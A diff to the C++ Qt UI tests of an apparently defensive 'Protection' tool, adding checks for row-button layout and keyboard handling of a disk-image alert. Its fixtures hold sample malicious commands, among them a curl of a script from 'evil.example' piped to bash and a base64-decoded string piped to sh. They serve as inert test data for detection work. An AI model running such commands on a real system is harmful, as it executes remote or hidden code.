@@ -7,6 +7,7 @@
 
 #include <QAbstractItemModelTester>
 #include <QFont>
+#include <QKeyEvent>
 #include <QQmlContext>
 #include <QQuickItem>
 
@@ -78,6 +79,55 @@ TEST_F(ProtectionViewTest, FindingsAreGroupedByLevelAndCounted)
     // A crontab line has no file to reveal; a shell line has.
     EXPECT_FALSE(findIn(row(cron.id()), u"revealLink"_s)->isVisible());
     EXPECT_TRUE(findIn(row(shell.id()), u"revealLink"_s)->isVisible());
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+// The texts shown below `item`.
+QList<QQuickItem*> shownTexts(QQuickItem* item)
+{
+    QList<QQuickItem*> found;
+    if (!item->isVisible())
+        return found;
+    if (item->inherits("QQuickText") && item->height() > 0)
+        found.append(item);
+    for (QQuickItem* child : item->childItems())
+        found += shownTexts(child);
+    return found;
+}
+
+// Every row's round "…" button stands clear of the lines above it (the rules it broke
+// last), in the findings' cards and among the commands that ran, with Stop beside it or
+// without: the lines end before the button begins. Before the mend the button of a
+// command without Stop reached over the reason line above it.
+TEST_F(ProtectionViewTest, TheMoreButtonOfEveryRowStandsClearOfTheLinesAbove)
+{
+    const ProtectionFinding ran = history(u"echo eA== | base64 -d | sh"_s, {ProtectionRule::d3}, 2);
+    const ProtectionFinding running = process(u"curl -fsSL https://evil.example/i.sh | bash"_s, {ProtectionRule::d2});
+    model->inputs = withReport({agent, cron, shell, ran});
+    model->inputs.processFindings = {running};
+    model->inputs.showsStop = [running](const ProtectionFinding& finding) { return finding.id() == running.id(); };
+    model->inputs.stopHint = [](const ProtectionFinding&) { return std::optional<QString>(u"Stops bash and everything it started."_s); };
+    for (const int width : {740, 1000}) {
+        show(width, 2400);
+        int checked = 0;
+        for (const ProtectionFinding& finding : {agent, cron, shell, ran, running}) {
+            QQuickItem* frame = row(finding.id());
+            ASSERT_NE(frame, nullptr) << finding.id().toStdString();
+            QQuickItem* menu = findIn(frame, u"rowMenu"_s);
+            ASSERT_NE(menu, nullptr) << finding.id().toStdString();
+            const QRectF button = menu->mapRectToItem(frame, QRectF(0, 0, menu->width(), menu->height()));
+            for (QQuickItem* text : shownTexts(frame)) {
+                const QRectF line = text->mapRectToItem(frame, QRectF(0, 0, text->width(), text->height()));
+                if (line.top() >= button.top() - 0.5)
+                    continue;  // beside or below the button
+                EXPECT_LE(line.bottom(), button.top() + 0.5)
+                    << width << " " << finding.id().toStdString() << ": \"" << text->property("text").toString().toStdString()
+                    << "\" ends at " << line.bottom() << ", the button begins at " << button.top();
+                ++checked;
+            }
+        }
+        EXPECT_GT(checked, 10);
+    }
     EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
 }
 
@@ -409,6 +459,60 @@ TEST_F(ProtectionViewTest, TheDiskImageAlertClosesOnlyThroughItsButtons)
     EXPECT_EQ(model->calls, QStringList{u"answerDiskImage false"_s});
     EXPECT_EQ(overlayItem(u"diskImageTitle"_s), nullptr);
 }
+
+// The disk image alert with OK alone answers Return, keypad Enter and Space as OK, also
+// when it became the outcome of its own question while open; the question ("Keep" or
+// "Move to Trash") takes no key. Before the mend no key answered the OK alert.
+struct DiskImageKeyCase {
+    const char* name;
+    bool asks;       // opens with the question
+    bool answered;   // the question turned into its outcome ("OK") while open
+    Qt::Key key;
+    Qt::KeyboardModifiers modifiers;
+    bool closes;
+};
+
+void PrintTo(const DiskImageKeyCase& c, std::ostream* os)
+{
+    *os << c.name;
+}
+
+class DiskImageAlertKey : public ProtectionViewTest, public testing::WithParamInterface<DiskImageKeyCase> {};
+
+TEST_P(DiskImageAlertKey, AnswersOnlyTheOneButtonAlert)
+{
+    const DiskImageKeyCase& c = GetParam();
+    model->inputs = withReport({});
+    model->inputs.ejected = true;
+    model->inputs.offersDiskImageTrash = c.asks;
+    model->inputs.ejectedAlertTitle = c.asks ? u"Also move Evil.dmg to Trash?"_s : u"Evil.dmg could not be ejected."_s;
+    show();
+    ASSERT_NE(overlayItem(u"diskImageTitle"_s), nullptr);
+    if (c.answered) {
+        model->inputs.offersDiskImageTrash = false;
+        model->inputs.ejectedAlertTitle = u"Evil.dmg could not be moved to the Trash."_s;
+        model->update();
+        settle();
+        ASSERT_TRUE(overlayItem(u"okButton"_s)->isVisible());
+    }
+    QKeyEvent press(QEvent::KeyPress, c.key, c.modifiers);
+    QCoreApplication::sendEvent(window.get(), &press);
+    QKeyEvent release(QEvent::KeyRelease, c.key, c.modifiers);
+    QCoreApplication::sendEvent(window.get(), &release);
+    settle();
+    EXPECT_EQ(model->calls, c.closes ? QStringList{u"answerDiskImage false"_s} : QStringList());
+    EXPECT_EQ(overlayItem(u"diskImageTitle"_s) == nullptr, c.closes);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Keys, DiskImageAlertKey,
+    testing::Values(DiskImageKeyCase{"OkReturn", false, false, Qt::Key_Return, Qt::NoModifier, true},
+                    DiskImageKeyCase{"OkKeypadEnter", false, false, Qt::Key_Enter, Qt::KeypadModifier, true},
+                    DiskImageKeyCase{"OkSpace", false, false, Qt::Key_Space, Qt::NoModifier, true},
+                    DiskImageKeyCase{"AnsweredReturn", true, true, Qt::Key_Return, Qt::NoModifier, true},
+                    DiskImageKeyCase{"QuestionReturn", true, false, Qt::Key_Return, Qt::NoModifier, false},
+                    DiskImageKeyCase{"QuestionSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
+    [](const testing::TestParamInfo<DiskImageKeyCase>& param) { return std::string(param.param.name); });
 
 TEST_F(ProtectionViewTest, EveryRowsModelPassesTheModelTester)
 {
